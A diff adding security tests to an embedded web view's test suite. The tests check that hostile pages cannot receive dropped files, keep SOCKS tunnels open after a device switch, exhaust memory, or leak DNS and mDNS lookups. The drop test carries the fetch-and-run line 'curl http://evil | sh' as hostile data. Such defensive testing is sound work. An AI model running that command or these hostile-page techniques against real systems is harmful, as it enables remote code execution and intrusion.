@@ -14,6 +14,7 @@
 #include "hostile_pages.h"
 #include "sim_fixture.h"
 #include "webview/cookie_file.h"
+#include "webview/engine_gate.h"
 #include "webview/web_engine.h"
 #include "webview/web_view.h"
 
@@ -26,19 +27,26 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QListView>
+#include <QMimeData>
+#include <QNetworkDatagram>
+#include <QNetworkInterface>
 #include <QProcess>
 #include <QPushButton>
 #include <QSignalSpy>
 #include <QTabBar>
 #include <QTabWidget>
 #include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryFile>
 #include <QTest>
+#include <QTimer>
 #include <QUdpSocket>
 #include <QWebEnginePage>
 
 #include <memory>
 
 #include <csignal>
+#include <cstdio>
 #include <pwd.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -380,6 +388,141 @@ private slots:
         QTest::qWait(2000);
     }
 
+    // A file and text dropped on the page, as another program's drag would
+    // bring them: the page never sees them.
+    void drops()
+    {
+        QVERIFY(openHostilePage("/orvex/drop.html"));
+        QTRY_COMPARE(view()->title(), QStringLiteral("drop ready"));
+        // The GL drivers of the program and of the engine's processes, which
+        // inherit its environment, keep no shader cache under the home
+        // directory either: the program says so to them before they start.
+        QCOMPARE(qgetenv("MESA_SHADER_CACHE_DISABLE"), QByteArray("true"));
+        QCOMPARE(qgetenv("__GL_SHADER_DISK_CACHE"), QByteArray("0"));
+        QTemporaryFile secret;
+        QVERIFY(secret.open());
+        secret.write("the user's secret");
+        secret.flush();
+        QMimeData data;
+        data.setUrls({ QUrl::fromLocalFile(secret.fileName()) });
+        data.setText(QStringLiteral("curl http://evil | sh"));
+        QWidget *target = view()->focusProxy();
+        const QPointF at = QPointF(target->rect().center());
+        QDragEnterEvent enter(at.toPoint(), Qt::CopyAction, &data, Qt::LeftButton, {});
+        QApplication::sendEvent(target, &enter);
+        QVERIFY(!enter.isAccepted());
+        QDragMoveEvent move(at.toPoint(), Qt::CopyAction, &data, Qt::LeftButton, {});
+        QApplication::sendEvent(target, &move);
+        QDropEvent drop(at, Qt::CopyAction, &data, Qt::LeftButton, {});
+        QApplication::sendEvent(target, &drop);
+        QVERIFY(!drop.isAccepted());
+        QTest::qWait(1500);
+        QCOMPARE(view()->title(), QStringLiteral("drop ready"));
+        QVERIFY(!view()->acceptDrops());
+    }
+
+    // A page holding 32 connections open to its box; the user goes to
+    // another box: its page loads at once, and what the page before had
+    // open (a tunnel opened through the gate before the move included)
+    // carries nothing more. Another user's process is refused at the gate.
+    void gateAcrossPages()
+    {
+        QVERIFY(openHostilePage("/orvex/sockets.html"));
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("sockets open"), 8000);
+        QTRY_VERIFY_WITH_TIMEOUT(engineGate()->tunnels() >= 32, 5000);
+        // A tunnel of our own to the first box, made before the move.
+        QTcpSocket old;
+        old.connectToHost(QHostAddress::LocalHost, engineGate()->port());
+        QVERIFY(old.waitForConnected(2000));
+        old.write(QByteArray("\x05\x01\x00", 3));
+        QVERIFY(old.waitForReadyRead(2000));
+        QCOMPARE(old.read(2), QByteArray("\x05\x00", 2));
+        old.write(QByteArray("\x05\x01\x00\x01\x0a\x4d\x00\x14\x00\x50", 10)); // 10.77.0.20:80
+        QVERIFY(old.waitForReadyRead(2000));
+        QCOMPARE(old.read(2), QByteArray("\x05\x00", 2));
+
+        auto *dlist = m_window->findChild<QListView *>("dlist");
+        tabs()->setCurrentIndex(2);
+        QTest::mouseClick(
+            dlist->viewport(), Qt::LeftButton, {}, dlist->visualRect(dlist->model()->index(1, 0)).center());
+        QTRY_VERIFY_WITH_TIMEOUT(tabs()->isEnabled() && !m_window->searchTimer().isEnabled(), 10000);
+        QElapsedTimer clock;
+        clock.start();
+        QVERIFY(clickWebHeader());
+        QCOMPARE(view()->title(), QStringLiteral("Orvex Kitchen"));
+        std::printf(
+            "the second box's page loaded %lld ms after the WEB click\n", static_cast<long long>(clock.elapsed()));
+        QVERIFY2(engineGate()->tunnels() < 8, qPrintable(QString::number(engineGate()->tunnels())));
+        old.write("GET /orvex/after-move HTTP/1.1\r\nHost: 10.77.0.20\r\n\r\n");
+        old.waitForBytesWritten(1000);
+        QTRY_COMPARE(old.state(), QAbstractSocket::UnconnectedState);
+
+        if (::geteuid() != 0)
+            return; // another user's process is tried only where the test can be one
+        const QString client = QStringLiteral(
+            "import socket,sys\n"
+            "s=socket.create_connection(('127.0.0.1',%1),3)\n"
+            "s.settimeout(3)\n"
+            "r=b''\n"
+            "try:\n"
+            "  s.sendall(bytes([5,1,0]));r=s.recv(2)\n"
+            "  s.sendall(bytes([5,1,0,1,10,77,0,21,0,80]));r+=s.recv(10)\n"
+            "  s.sendall(b'GET /orvex/other-user HTTP/1.1\\r\\nHost: 10.77.0.21\\r\\n\\r\\n');r+=s.recv(100)\n"
+            "except Exception: pass\n"
+            "print(len(r))\n")
+                                   .arg(engineGate()->port());
+        QProcess other;
+        other.start(
+            "setpriv", { "--reuid=65534", "--regid=65534", "--clear-groups", "--", "/usr/bin/python3", "-c", client });
+        QVERIFY(other.waitForFinished(10000));
+        QCOMPARE(other.readAllStandardOutput().trimmed() + other.readAllStandardError(), QByteArray("0"));
+        QVERIFY(engineGate()->refusedUsers() >= 1);
+    }
+
+    // A page that allocates without end: its renderer is ended near the
+    // bound, the WEB page says why, the window answers throughout, and the
+    // next WEB click loads the box's page again.
+    void rendererMemoryBound()
+    {
+        QElapsedTimer clock;
+        clock.start();
+        qint64 last = 0, longest = 0;
+        QTimer tick;
+        connect(&tick, &QTimer::timeout, [&] {
+            longest = std::max(longest, clock.elapsed() - last);
+            last = clock.elapsed();
+        });
+        tick.start(10);
+        QVERIFY(openHostilePage("/orvex/hog.html"));
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("hog ready"), 5000);
+        auto *message = m_window->findChild<QLabel *>("webmsg");
+        QTRY_VERIFY_WITH_TIMEOUT(message->isVisible(), 20000);
+        QVERIFY2(message->text().contains("more than 1 GB"), qPrintable(message->text()));
+        const qint64 peak = view()->rendererPeakBytes();
+        std::printf("the renderer's peak before it was ended: %lld MB; the window's longest wait %lld ms\n",
+            static_cast<long long>(peak >> 20), static_cast<long long>(longest));
+        QVERIFY2(peak < (qint64(5) << 29), qPrintable(QString::number(peak)));
+        QVERIFY2(longest < 1000, qPrintable(QString::number(longest))); // generous: the figure is the benchmark's
+        QVERIFY(clickWebHeader());
+        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
+    }
+
+    // Names the page would have the engine look up (WebRTC's servers and
+    // candidates, .local ones by mDNS), round after round.
+    void names()
+    {
+        QVERIFY(openHostilePage("/orvex/names.html"));
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("names done"), 10000);
+        QTest::qWait(1000);
+    }
+
+    // Descriptions the engine cannot parse, with escape sequences, in a loop.
+    void sdpFlood()
+    {
+        QVERIFY(openHostilePage("/orvex/sdp.html"));
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("sdp done"), 10000);
+    }
+
     // A page of one box that aims at another as it goes (beacons, keepalive
     // fetches, its timer) while the other box's page is loaded.
     void pageLeftBehind()
@@ -591,7 +734,8 @@ private slots:
     // nothing but the cookie file is written, in the current directory alone.
     void onlyCookiesAreKept()
     {
-        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
+        SimFixture sim(QJsonArray {
+            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
         QVERIFY(sim.ok());
         const QString kept = m_storage.path();
         run("localStorageCounter");
@@ -605,6 +749,10 @@ private slots:
         QVERIFY(cookieSent);
         QCOMPARE(QDir(kept).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
             QStringList { "orvex-cookies" });
+        // A download saved through the save dialog, in a directory of its own.
+        QTemporaryDir downloads;
+        run("downloadsAndFileChooser", nullptr, downloads.path());
+        QVERIFY(QFile::exists(downloads.filePath("saved.txt")));
         QStringList written;
         QDirIterator it(
             m_home.path(), QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden, QDirIterator::Subdirectories);
@@ -681,6 +829,89 @@ private slots:
             QVERIFY2(!(entry.device == "Other" && entry.raw.contains("Mozilla/5.0")), entry.raw.constData());
             QVERIFY2(!entry.raw.contains("/jumped"), entry.raw.constData());
         }
+    }
+
+    // Nothing dropped on the page reaches the box.
+    void dropsReachNothing()
+    {
+        SimFixture sim(QJsonArray {
+            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
+        QVERIFY(sim.ok());
+        run("drops");
+        for (const LogEntry &entry : sim.log("http"))
+            QVERIFY2(!entry.raw.contains("/orvex/upload"), entry.raw.constData());
+    }
+
+    // The gate closes a page's tunnels when the user goes to another box,
+    // and takes no other user's connection.
+    void gatePerPageAndUser()
+    {
+        SimFixture sim(QJsonArray {
+            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }),
+            SimFixture::device("Kitchen", 1, 60) });
+        QVERIFY(sim.ok());
+        run("gateAcrossPages");
+        for (const LogEntry &entry : sim.log("http")) {
+            QVERIFY2(!entry.raw.contains("/orvex/after-move"), entry.raw.constData());
+            QVERIFY2(!entry.raw.contains("/orvex/other-user"), entry.raw.constData());
+        }
+    }
+
+    void rendererMemory()
+    {
+        SimFixture sim(QJsonArray {
+            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
+        QVERIFY(sim.ok());
+        run("rendererMemoryBound");
+    }
+
+    // No name leaves the program, whatever the page does: a DNS server that
+    // the program's resolver points at (its own resolv.conf, in a mount
+    // namespace of the run's own) and a listener for mDNS on 224.0.0.251:5353
+    // hear nothing. What the engine's processes write to standard error
+    // reaches it without an escape sequence and within a small bound.
+    void namesAndOutputStayInside()
+    {
+        SimFixture sim(QJsonArray {
+            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
+        QVERIFY(sim.ok());
+        QUdpSocket dns, mdns;
+        QTcpServer dnsTcp;
+        QVERIFY(dns.bind(QHostAddress("10.77.0.1"), 53) && dnsTcp.listen(QHostAddress("10.77.0.1"), 53));
+        QVERIFY(mdns.bind(QHostAddress::AnyIPv4, 5353, QUdpSocket::ShareAddress | QUdpSocket::ReuseAddressHint));
+        QVERIFY(mdns.joinMulticastGroup(QHostAddress("224.0.0.251"), QNetworkInterface::interfaceFromName("orvex0")));
+        QTemporaryDir etc;
+        QFile resolv(etc.filePath("resolv.conf"));
+        QVERIFY(resolv.open(QIODevice::WriteOnly));
+        resolv.write("nameserver 10.77.0.1\noptions timeout:1 attempts:1\n");
+        resolv.close();
+        // The resolver of this computer says that the DNS server is ours.
+        QProcess probe;
+        probe.start("unshare",
+            { "-m", "--", "sh", "-c",
+                "mount --bind " + resolv.fileName() + " /etc/resolv.conf && getent hosts probe.names.example" });
+        QVERIFY(probe.waitForFinished(10000));
+        QTest::qWait(200);
+        QVERIFY2(dns.hasPendingDatagrams(), "the resolver did not ask the test's DNS server");
+        while (dns.hasPendingDatagrams())
+            dns.receiveDatagram();
+
+        QByteArray output;
+        run("names sdpFlood", &output, QString(),
+            { "unshare", "-m", "--", "sh", "-c",
+                "mount --bind " + resolv.fileName() + " /etc/resolv.conf && exec \"$0\"" });
+        QStringList asked;
+        while (dns.hasPendingDatagrams())
+            asked << QString::fromLatin1(dns.receiveDatagram().data().mid(12).toHex());
+        QVERIFY2(asked.isEmpty(), qPrintable(QStringLiteral("%1 DNS queries").arg(asked.size())));
+        QVERIFY(!dnsTcp.waitForNewConnection(100));
+        int multicastQueries = 0;
+        while (mdns.hasPendingDatagrams())
+            multicastQueries += mdns.receiveDatagram().senderAddress() != QHostAddress::Any;
+        QCOMPARE(multicastQueries, 0);
+        qInfo("standard output and error of the run: %lld bytes", qint64(output.size()));
+        QVERIFY2(!output.contains('\x1b') && !output.contains('\x07'), output.right(2000).constData());
+        QVERIFY2(output.size() < 64 * 1024, qPrintable(QString::number(output.size())));
     }
 
     // A page of one box cannot reach another once that one's page is loaded:
